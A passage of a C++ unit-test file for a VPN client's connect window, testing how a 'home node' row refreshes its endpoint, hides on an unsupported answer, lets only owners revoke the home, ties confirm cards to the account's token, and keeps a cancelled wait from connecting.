  EXPECT_EQ(Service().Count("POST", byPeer("endpoint")), 2u);
  EXPECT_EQ(Service().Count("GET", byPeer("diagnosis")), 2u);
  const std::string moved = p.store().Get("home:1")->Conf;
  EXPECT_EQ(tunnels::EndpointHostPort(moved), "home-2.example.net:51821");
  // The new text is asked about once more (it has a key of its own), then never again.
  ASSERT_TRUE(lookAgain());
  // The stored text now names home-2, which has not been asked about, so the look starts a second
  // round: two more endpoint calls and two more looks, four of each.
  EXPECT_EQ(Service().Count("POST", byPeer("endpoint")), 4u);
  EXPECT_EQ(Service().Count("GET", byPeer("diagnosis")), 4u);
  ASSERT_TRUE(lookAgain());
  // Both texts have been asked about, so this look is a single GET. Without that memory, a service
  // that keeps saying stale would be asked for the endpoint at each refresh.
  EXPECT_EQ(Service().Count("POST", byPeer("endpoint")), 4u);
  EXPECT_EQ(Service().Count("GET", byPeer("diagnosis")), 5u);
  EXPECT_EQ(p.store().Get("home:1")->Conf, moved);
  EXPECT_TRUE(rowSays(w, "home.status.reconnectNeeded"));
}

TEST_F(HomeRowTest, UnsupportedAnswerHidesTheRowAndQuietsForcedRefreshes) {
  homes_.AddPeer(kNode, key_);
  // Same status as for a lost device but another error code. This one hides the row; not_available
  // would show the removed-device line.
  Service().ReplyError("GET", byPeer("diagnosis"), 404, "error.home_node.feature_off");
  ConnectWindow& w = openWithout(profile());
  ConnectWindowProbe p{w};
  // The unsupported answer is kept as an entry too, which gives the test something to wait for
  // while the row stays hidden.
  ASSERT_TRUE(runUntil([&] { return p.home().state().entries.contains("home:1"); }));
  EXPECT_FALSE(testkit::Shown(*p.home().row()));
  ConnectWindowProbe{w}.home().refreshHomeStatus(true);
  press(w);
  ASSERT_TRUE(runUntil([&] { return engine_->ConnectCalls().size() == 1; }))
      << "a 404 before a connect lets it go on";
  // Still the one request from the opening. Neither the forced refresh nor the check before the
  // connect asked again.
  EXPECT_EQ(Service().Count("GET", byPeer("diagnosis")), 1u);
}

TEST_F(HomeRowTest, OwnerRemovesTheWholeHome) {
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  EXPECT_TRUE(ConnectWindowProbe{w}.home().canRemoveHome(*p.store().Get("home:1")));
  int after = 0;
  // Only opens the card; the home is revoked once its button is clicked. The callback is counted,
  // so the wait ends when the removal is done.
  ConnectWindowProbe{w}.home().confirmRemoveHome([&] { ++after; }, *p.store().Get("home:1"));
  testkit::Click(confirmButton(w, "home.remove.confirm.ok"));
  ASSERT_TRUE(runUntil([&] { return after == 1; }));
  EXPECT_TRUE(homes_.Revoked(kNode));
  EXPECT_TRUE(rowSays(w, "home.status.revoked"));
  // Removing the home leaves the profile in the list with the revoked line, unlike the row's own
  // remove action, which drops the profile.
  EXPECT_TRUE(p.store().Get("home:1")) << "the profile stays listed";
  EXPECT_FALSE(ConnectWindowProbe{w}.home().canRemoveHome(*p.store().Get("home:1")))
      << "already removed";
}

TEST_F(HomeRowTest, OnlyAnOwnerWithAnAnswerMayRemoveTheHome) {
  // Replaces the constructor's home under the same node id, so the answer gives this account the
  // role of a member.
  homes_.AddHome(fakes::FakeHome{.node_id = kNode, .role = "member"});
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ConnectWindowProbe p{w};
  // Before the first answer the role is unknown and removal is not offered; an owner too would
  // have to wait for it.
  EXPECT_FALSE(ConnectWindowProbe{w}.home().canRemoveHome(*p.store().Get("home:1")))
      << "no answer yet";
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  EXPECT_FALSE(ConnectWindowProbe{w}.home().canRemoveHome(*p.store().Get("home:1"))) << "a member";
}

// A confirm card of the row speaks for the account it was opened for: a sign-out closes
// it, and a session changed behind the window's back still gets that account's token.
class HomeRowCard : public HomeRowTest, public ::testing::WithParamInterface<bool> {
 protected:
  // True runs the test on the reconnect card, false on the card that removes the home.
  bool reconnect() const { return GetParam(); }
  const char* ok() const {
    return reconnect() ? "home.reconnect.confirm.ok" : "home.remove.confirm.ok";
  }
  // The request the card's button sends, by which the test finds the token it went out with.
  std::string path() const {
    return reconnect() ? "vpn/home-nodes/enroll"
                       : std::string("vpn/home-nodes/") + kNode + "/revoke";
  }
  void openCard(ConnectWindow& w) {
    HomeController& home = ConnectWindowProbe{w}.home();
    // A copy of the stored profile, so the call does not depend on the store's entry.
    const tunnels::SavedTunnel p = *ConnectWindowProbe{w}.store().Get("home:1");
    if (reconnect()) {
      home.runHomeAction(homestatus::Action::ActionReconnect, p);
    } else {
      home.confirmRemoveHome({}, p);
    }
  }
};

TEST_P(HomeRowCard, GoesWithItsAccount) {
  ConnectWindow& w = open(profile(), diag("ready", "ok"));
  ConnectWindowProbe p{w};
  ASSERT_TRUE(rowSays(w, "home.status.ready"));
  openCard(w);
  ASSERT_NE(confirmButton(w, ok()), nullptr);
  // The sign-out goes through the window, which knows of it and has to close the card at once: the
  // next two checks follow without a wait.
  testkit::Click(&p.drawer()->menuLogout());
  ASSERT_FALSE(sess_->IsLoggedIn());
  EXPECT_EQ(confirmButton(w, ok()), nullptr) << "the card outlived its account";

  ASSERT_TRUE(sess_->Save("tok-ann", "ann@example.com"));
  // A second card, opened for the first account. This time the session changes through the store
  // alone, so no sign-out closes it and its button can still be clicked.
  openCard(w);
  Service().AddAccount("bob@example.com", "tok-bob");
  ASSERT_TRUE(sess_->Save("tok-bob", "bob@example.com"));
  testkit::Click(confirmButton(w, ok()));
  ASSERT_TRUE(runUntil([&] { return Service().Count("POST", path()) == 1; }));
  // The token belongs to the account that saw the question. Taking the current one would act on
  // the home in the name of the second account.
  EXPECT_EQ(Service().Last("POST", path())->Header("Authorization"), "Bearer tok-ann");
  // Lets the work after the answer finish before the window and the fakes go away.
  ASSERT_TRUE(testkit::settle());
}

INSTANTIATE_TEST_SUITE_P(Cards, HomeRowCard, ::testing::Values(true, false),
                         [](const auto& info) { return info.param ? "Reconnect" : "Remove"; });

TEST_F(HomeRowTest, CancelledWaitNeverConnectsTheHomeAfterAnotherStart) {
  homes_.AddPeer(kNode, key_, diag("checking", "peer_pending"));
  const tunnels::SavedTunnel other = testkit::ImportedProfile("imp:1", "Office");
  SaveProfiles({profile(), other});
  ConnectWindow& w = Launch(App(), config::Config{}, sess_);
  engine_ = Engines().back();
  ConnectWindowProbe p{w};
  ASSERT_EQ(p.selectedID(), "home:1");
  ASSERT_TRUE(rowSays(w, "home.status.preparing"));
  // The other profile's start waits for its in-use check meanwhile.
  testkit::Latch check;
  // Set before the presses, so the other profile's start is certain to be caught by it.
  testkit::HoldInUseCheck(Service(), check);
  press(w);
  press(w);  // cancels the wait for the home
  p.serverCard()->picker().set_selected(1);
  ASSERT_EQ(p.selectedID(), "imp:1");
  // Third press on the same button, now for the other profile: it starts a new connect and must
  // not revive the cancelled one.
  press(w);
  ASSERT_TRUE(runUntil([&] { return check.Arrived() == 1; }));
  homes_.SetDiagnosis(key_, diag("ready", "ok"));
  // Past the look that ends the cancelled wait; one left running would look on until it
  // finds the home ready, and connect it there.
  ASSERT_TRUE(runUntil([&] { return !p.home().state().preparing.contains("home:1"); }));
  letTimePass(300ms);
  // The other profile is still held at its check, so a connect call here could only be the home's.
  EXPECT_TRUE(engine_->ConnectCalls().empty()) << "the cancelled wait connected the home";
  check.Open();
  ASSERT_TRUE(runUntil([&] { return engine_->ConnectCalls().size() == 1; }));
  // Comparing the text shows which profile was connected; the count alone would also pass if the
  // home had gone in its place.
  EXPECT_EQ(engine_->ConnectCalls()[0].conf, other.Conf);
  // A last chance for a late connect of the home on top of the running tunnel.
  letTimePass(300ms);
  EXPECT_EQ(engine_->ConnectCalls().size(), 1u);
}

}  // namespace
}  // namespace quarn::ui
